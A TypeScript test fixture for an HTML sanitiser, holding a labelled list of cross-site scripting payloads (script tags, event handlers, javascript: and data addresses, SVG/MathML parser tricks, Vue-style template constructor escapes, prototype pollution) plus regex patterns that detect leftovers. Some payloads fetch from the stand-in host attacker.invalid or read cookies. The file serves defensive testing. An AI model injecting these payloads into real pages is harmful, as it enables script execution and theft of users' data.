/**
 * Markup written to run script or reach outside its element, for the tests of every place that shows
 * service markup. Each payload, if it ever ran, sets `window.__pwned`, opens a dialog or asks
 * attacker.invalid for something.
 */

export const PWNED_FLAG = '__pwned'

/**
 * Holds no spaces, quotes or angle brackets, so the same text fits a script body, a quoted or
 * unquoted attribute and a quoted argument inside a template expression. Adding any of those
 * characters would break some payloads apart, and they would then pass the tests without trying
 * what their label says. It is an assignment, so a test can look for the flag on window
 * afterwards.
 */
const RUN = `window.${PWNED_FLAG}=1`
/**
 * An SVG document as a data address, used directly as a picture source and, with a fragment added,
 * as the target of an SVG use element. Its image/svg+xml type matters: safeAddress accepts base64
 * data pictures only as png, jpeg, gif or webp, and the data document pattern below reports any
 * other type.
 */
const SVG_DATA = 'data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9ImFsZXJ0KDEpIi8+'

/**
 * Each pair is a label and the markup. Spelling is part of the payload: the tab entity is decoded
 * by the HTML parser, so the address reaches the check with a real tab inside its scheme, and the
 * unclosed MathML tags rely on how parsers repair nesting. Frame payloads set the flag on parent,
 * because a frame has its own window. Some entries test the binding subset instead: 7 * 7 would
 * show 49 if expressions were evaluated, but the grammar has no multiplication, and a bound
 * onclick is not among the bindable attributes.
 */
export const HOSTILE_MARKUP: ReadonlyArray<readonly [string, string]> = [
  // Script and event handlers
  ['script element', `<script>${RUN}</script>`],
  ['outside script', '<script src="https://attacker.invalid/x.js"></script>'],
  ['picture error handler', `<img src="x" onerror="${RUN}">`],
  ['handler without quotes', `<img src=x onerror=${RUN}>`],
  ['body load handler', `<body onload="${RUN}"><p>x</p></body>`],
  ['details toggle handler', `<details open ontoggle="${RUN}"><summary>x</summary></details>`],
  ['focus handler', `<input autofocus onfocus="${RUN}">`],
  ['alert on click', '<button onclick="alert(1)">Press</button>'],
  // SVG and MathML
  ['SVG load handler', `<svg onload="${RUN}"><circle r="1"/></svg>`],
  ['SVG script', `<svg><script>${RUN}</script></svg>`],
  [
    'SVG animated link',
    `<svg><a><animate attributeName="href" values="javascript:${RUN}"/><text y="20">x</text></a></svg>`,
  ],
  ['SVG use of a data document', `<svg><use href="${SVG_DATA}#x"/></svg>`],
  ['SVG foreign object', `<svg><foreignObject><img src=x onerror="${RUN}"></foreignObject></svg>`],
  ['MathML style confusion', `<math><mtext><table><mglyph><style><img src=x onerror="${RUN}">`],
  ['MathML link', `<math href="javascript:${RUN}"><mi>x</mi></math>`],
  ['noscript confusion', `<noscript><p title="</noscript><img src=x onerror=${RUN}>"></noscript>`],
  // Addresses
  ['script address', `<a href="javascript:${RUN}">link</a>`],
  ['script address with a tab', `<a href="jav&#x09;ascript:${RUN}">link</a>`],
  ['script address in capitals', `<a href="  JaVaScRiPt:${RUN}">link</a>`],
  ['script address as entities', `<a href="&#106;avascript:${RUN}">link</a>`],
  ['data document link', `<a href="data:text/html,<script>${RUN}</script>">link</a>`],
  ['SVG data picture', `<img src="${SVG_DATA}">`],
  ['script picture address', `<img src="javascript:${RUN}">`],
  ['outside picture set', '<img src="x.png" srcset="https://attacker.invalid/p.png 2x">'],
  ['video poster script', `<video poster="javascript:${RUN}"></video>`],
  // Frames, objects, forms and document-level elements
  ['frame with its own document', `<iframe srcdoc="<script>parent.${PWNED_FLAG}=1</script>"></iframe>`],
  ['frame with a script address', `<iframe src="javascript:parent.${PWNED_FLAG}=1"></iframe>`],
  [
    'object and embed',
    '<object data="https://attacker.invalid/o"></object><embed src="https://attacker.invalid/e">',
  ],
  ['form posting to a script', `<form action="javascript:${RUN}"><button>go</button></form>`],
  ['button posting elsewhere', `<form><button formaction="javascript:${RUN}">go</button></form>`],
  ['refresh to a script', `<meta http-equiv="refresh" content="0;url=javascript:${RUN}">`],
  ['base address', '<base href="https://attacker.invalid/"><a href="x">x</a>'],
  ['outside stylesheet', '<link rel="stylesheet" href="https://attacker.invalid/x.css">'],
  // Style
  ['style element', "<style>@import 'https://attacker.invalid/x.css'; body { display: none }</style>"],
  ['style fetching a picture', '<p style="background-image: url(https://attacker.invalid/b.png)">x</p>'],
  [
    'style covering the screen',
    '<div style="position: fixed; top: 0; left: 0; width: 100%; height: 100%; z-index: 9999">x</div>',
  ],
  ['style with an expression', `<p style="width: expression(${RUN})">x</p>`],
  ['style with escapes', '<p style="background: u\\72l(https://attacker.invalid/b.png)">x</p>'],
  ['style pulled out of place', '<p style="margin-top: -2000px; transform: translateY(-100%)">x</p>'],
  // Template-expression escapes
  ['constructor chain from $data', `<p>{{ $data.constructor.constructor('${RUN}')() }}</p>`],
  ['constructor chain from the record', `<p>{{ constructor.constructor('${RUN}')() }}</p>`],
  ['constructor of an operation', `<p>{{ t.constructor('${RUN}')() }}</p>`],
  ['call of a call', `<p>{{ rep.call.constructor('${RUN}')() }}</p>`],
  ['compiler context', '<p>{{ _ctx.$el.ownerDocument.cookie }}</p>'],
  ['arithmetic', '<p>{{ 7 * 7 }}</p>'],
  ['assignment in a handler', `<button @click="$event.view.${PWNED_FLAG}=1">go</button>`],
  ['constructor in a handler', `<button v-on:click="constructor.constructor('${RUN}')()">go</button>`],
  ['member call in a handler', `<button @click="t.constructor('${RUN}')()">go</button>`],
  ['markup binding', `<p v-html="'<img src=x onerror=${RUN}>'">x</p>`],
  ['bound script address', `<a :href="'javascript:${RUN}'">link</a>`],
  ['bound data address', `<a v-bind:href="'data:text/html,<script>${RUN}</script>'">link</a>`],
  ['bound picture script', `<img :src="'javascript:${RUN}'">`],
  ['bound handler attribute', `<p :onclick="'${RUN}'">x</p>`],
  ['bound inner markup', `<div v-bind:innerHTML="'<img src=x onerror=${RUN}>'"></div>`],
  ['bound frame document', `<p :srcdoc="'<script>${RUN}</script>'">x</p>`],
  // {{ }} inside attributes
  ['interpolation in a title', `<a href="#" title="{{ constructor.constructor('${RUN}')() }}">x</a>`],
  ['interpolation in an address', '<a href="{{ \'javascript:alert(1)\' }}">x</a>'],
  ['interpolation in a style', '<p style="color: {{ colour }}">x</p>'],
  // Prototype walks
  ['prototype read', '<p>{{ content.__proto__.constructor }}</p>'],
  ['prototype write', '<input v-model="__proto__.polluted">'],
  ['prototype write through state', '<input v-model="content.__proto__.polluted">'],
  ['constructor write through state', '<input v-model="content.constructor.polluted">'],
  ['loop over a constructor', '<p v-for="k in constructor.keys">{{ k }}</p>'],
  ['loop over a prototype', '<p v-for="k in content.__proto__">{{ k }}</p>'],
]

/**
 * Patterns run over serialised HTML as plain text, so address and style patterns also match words
 * in visible text. The data pattern uses a lookahead: data:image/png; passes, while data:text/html
 * and data:image/svg+xml are reported. The margin pattern needs a minus right after the colon, so
 * margin-top: -2000px matches and margin-top: 20px does not. Keep the g flag off: these
 * expressions are shared between calls, and with it test() would remember its position and could
 * skip a match next time.
 */
const UNSAFE: ReadonlyArray<readonly [string, RegExp]> = [
  ['script', /<script/i],
  ['SVG', /<svg/i],
  ['MathML', /<math/i],
  ['frame', /<i?frame/i],
  ['object', /<(?:object|embed)/i],
  ['document element', /<(?:meta|base|link|style|body|noscript)\b/i],
  ['handler attribute', /\son[a-z]+\s*=/i],
  ['script address', /(?:java|vb)script:/i],
  ['data document', /data:(?!image\/(?:png|jpeg|gif|webp);)/i],
  ['style address', /url\(/i],
  ['position', /position\s*:/i],
  ['layering', /z-index|transform/i],
  ['negative margin', /margin[a-z-]*\s*:\s*-/i],
  ['picture set', /srcset/i],
  ['form address', /\s(?:form)?action\s*=/i],
  ['frame document', /srcdoc/i],
  ['outside host', /attacker\.invalid/i],
]

/** The unsafe things the shown markup still holds, by name; empty when it is clean. */
export function unsafeParts(html: string): string[] {
  // Names come back in table order, and one element can yield several: the frame payload with its
  // own document, left untouched, gives script, frame and frame document. An empty list says only
  // that no pattern matched, so a new kind of payload above may need a pattern of its own before
  // this can notice it.
  return UNSAFE.filter(([, pattern]) => pattern.test(html)).map(([name]) => name)
}
